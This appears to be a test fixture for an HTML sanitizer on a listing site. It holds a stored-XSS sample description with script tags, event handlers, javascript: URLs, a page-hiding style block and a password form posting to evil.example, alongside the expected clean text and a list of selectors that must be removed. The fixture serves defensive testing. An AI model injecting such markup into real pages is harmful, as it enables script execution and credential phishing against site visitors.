// A listing description as an attacker would save it, straight into the database: every kind of
// markup that could run, load or restyle something, around the text a guest should still read.
export const HOSTILE_DESCRIPTION = [
  '<p>近地铁<script>window.__ran = "script"</script></p>',
  '<p onclick="window.__ran = \'onclick\'" style="position:fixed;inset:0;background:red">安静</p>',
  '<a href="javascript:window.__ran=\'link\'">点此领券</a>',
  '<img src="x" onerror="window.__ran = \'onerror\'">',
  '<svg onload="window.__ran = \'svg\'"><circle r="1"/></svg>',
  '<iframe src="javascript:window.__ran=\'iframe\'"></iframe>',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/"><input name="pw"></form>',
  '<strong data-x="1" class="big">整洁</strong>',
].join('')

/** The text a guest reads of it: the words stay, nothing of the script's or style's. */
export const HOSTILE_DESCRIPTION_TEXT = '近地铁安静点此领券整洁'

/** Elements that must not survive the cleaning. */
export const HOSTILE_SELECTORS = ['script', 'style', 'a', 'img', 'svg', 'iframe', 'form', 'input', '[onclick]', '[onerror]', '[onload]', '[style]', '[class]', '[data-x]', '[href]', '[src]']
